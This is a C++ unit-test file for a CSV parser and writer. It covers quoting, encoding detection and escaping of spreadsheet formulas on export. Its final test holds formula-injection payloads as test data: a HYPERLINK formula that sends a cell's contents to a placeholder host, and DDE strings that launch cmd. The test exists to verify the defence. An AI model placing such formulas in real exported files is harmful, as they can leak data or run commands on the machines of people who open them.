#include "core/csv_reader.h"

#include <gtest/gtest.h>

namespace {

TEST(CsvReader, ParsesQuotedFieldsCommasAndLineBreaks)
{
    const QVector<QStringList> rows =
        parse_csv(QStringLiteral("a,b,c\r\n\"x, y\",\"say \"\"hi\"\"\",\"two\nlines\"\r\n,,\n"));
    ASSERT_EQ(rows.size(), 3);
    EXPECT_EQ(rows[0], (QStringList{"a", "b", "c"}));
    EXPECT_EQ(rows[1], (QStringList{"x, y", "say \"hi\"", "two\nlines"}));
    EXPECT_EQ(rows[2], (QStringList{"", "", ""}));
}

TEST(CsvReader, LastLineWithoutNewlineAndEmptyQuotedField)
{
    const QVector<QStringList> rows = parse_csv(QStringLiteral("1,\"\"\n2,last"));
    ASSERT_EQ(rows.size(), 2);
    EXPECT_EQ(rows[0], (QStringList{"1", ""}));
    EXPECT_EQ(rows[1], (QStringList{"2", "last"}));
}

TEST(CsvReader, TableMapsCellsByHeaderAndSkipsBlankLines)
{
    const QByteArray bytes("\xEF\xBB\xBF" "Account Code,Account Name,Type\n1000,Sales,Income\n\n1500,\"Cost, direct\"\n");
    const CsvTable table = csv_table_from_text(decode_csv_bytes(bytes));
    EXPECT_EQ(table.headers, (QStringList{"Account Code", "Account Name", "Type"}));
    ASSERT_EQ(table.rows.size(), 2);
    EXPECT_EQ(table.rows[0].value("Account Name"), QStringLiteral("Sales"));
    EXPECT_EQ(table.rows[1].value("Account Name"), QStringLiteral("Cost, direct"));
    EXPECT_EQ(table.rows[1].value("Type"), QString());
}

TEST(CsvReader, EmptyTextGivesNoHeaders)
{
    EXPECT_TRUE(csv_table_from_text(QString()).headers.isEmpty());
    EXPECT_TRUE(parse_csv(QString()).isEmpty());
}

TEST(CsvReader, BytesAreUtf8WhenTheyCanBeAndWindows1252Otherwise)
{
    const struct {
        QByteArray bytes;
        QString text;
    } cases[] = {
        {QByteArray("\xEF\xBB\xBF" "Caf\xC3\xA9,\xE2\x82\xAC" "5"), QStringLiteral("Café,€5")},
        {QByteArray("\xC2\xA3" "3,\xE2\x80\x93"), QStringLiteral("£3,–")},
        // A spreadsheet's Windows-1252: pound, euro, dash and curly quote.
        {QByteArray("\xA3" "3,\x80" "4,\x96,\x92" "s"), QStringLiteral("£3,€4,–,’s")},
        // The five bytes Windows-1252 leaves undefined keep their Latin-1 meaning.
        {QByteArray("\x81\x8D\x8F\x90\x9D"), QString::fromUtf16(u"\u0081\u008D\u008F\u0090\u009D")},
        // One stray byte near the end makes the whole file Windows-1252, read once.
        {QByteArray("Name\nCaf\xC3\xA9\nEnd\xA3\n"), QStringLiteral("Name\nCafÃ©\nEnd£\n")},
        // A multi-byte sequence cut off at the end is not UTF-8 either.
        {QByteArray("ab\xC3"), QStringLiteral("abÃ")},
        {QByteArray(), QString()},
    };
    for (const auto& c : cases)
        EXPECT_EQ(decode_csv_bytes(c.bytes), c.text) << c.bytes.toHex().toStdString();
}

TEST(CsvReader, WriterQuotesOnlyFieldsThatNeedItAndEndsRecordsWithCrLf)
{
    const QString text = format_csv({{"plain", "a,b", "say \"hi\"", "two\nlines", "cr\r", ""}, {"x"}});
    EXPECT_EQ(text, QStringLiteral("plain,\"a,b\",\"say \"\"hi\"\"\",\"two\nlines\",\"cr\r\",\r\nx\r\n"));
    const QVector<QStringList> back = parse_csv(text);
    ASSERT_EQ(back.size(), 2);
    EXPECT_EQ(back[0], (QStringList{"plain", "a,b", "say \"hi\"", "two\nlines", "cr\r", ""}));
}

// A spreadsheet runs a cell that begins with "=", "+", "-" or "@" (or a tab or CR before one)
// as a formula: such text goes out behind a "'", which the reader takes off again. Numbers,
// amounts and dates go out as they are.
TEST(CsvReader, FormulaLikeTextIsWrittenBehindAQuoteAndReadBackAsItWas)
{
    const struct {
        QString cell;
        QString written;
    } cases[] = {
        {QStringLiteral("=HYPERLINK(\"http://x.example/?\"&A1,\"Click\")"),
         QStringLiteral("\"'=HYPERLINK(\"\"http://x.example/?\"\"&A1,\"\"Click\"\")\"")},
        {QStringLiteral("+SUM(1+1)*cmd|' /C calc'!A0"), QStringLiteral("'+SUM(1+1)*cmd|' /C calc'!A0")},
        {QStringLiteral("-2+3+cmd|' /C calc'!A0"), QStringLiteral("'-2+3+cmd|' /C calc'!A0")},
        {QStringLiteral("@SUM(A1:A9)"), QStringLiteral("'@SUM(A1:A9)")},
        {QStringLiteral("\t=1+1"), QStringLiteral("'\t=1+1")},
        {QStringLiteral("\r=1+1"), QStringLiteral("\"'\r=1+1\"")},
        {QStringLiteral("+44 20 7946 0000"), QStringLiteral("'+44 20 7946 0000")},
        // Text that already begins with a quote before a formula keeps that quote.
        {QStringLiteral("'=1+1"), QStringLiteral("''=1+1")},
        {QStringLiteral("'quoted'"), QStringLiteral("'quoted'")},
        {QStringLiteral("-"), QStringLiteral("'-")},
        // Numbers, amounts and dates.
        {QStringLiteral("-250.00"), QStringLiteral("-250.00")},
        {QStringLiteral("+12"), QStringLiteral("+12")},
        {QStringLiteral("-.5"), QStringLiteral("-.5")},
        {QStringLiteral("-1e+15"), QStringLiteral("-1e+15")},
        {QStringLiteral("-£2,501.19"), QStringLiteral("\"-£2,501.19\"")},
        {QStringLiteral("-€40"), QStringLiteral("-€40")},
        {QStringLiteral("2025-01-31"), QStringLiteral("2025-01-31")},
        {QStringLiteral("31/01/2025"), QStringLiteral("31/01/2025")},
        {QStringLiteral("Plain name"), QStringLiteral("Plain name")},
        {QString(), QString()},
    };
    for (const auto& c : cases) {
        const QString text = format_csv({{c.cell, QStringLiteral("end")}});
        EXPECT_EQ(text, c.written + QStringLiteral(",end\r\n")) << c.cell.toStdString();
        const QVector<QStringList> back = parse_csv(text);
        ASSERT_EQ(back.size(), 1) << c.cell.toStdString();
        EXPECT_EQ(back.first(), (QStringList{c.cell, QStringLiteral("end")})) << c.cell.toStdString();
    }
}

}  // namespace
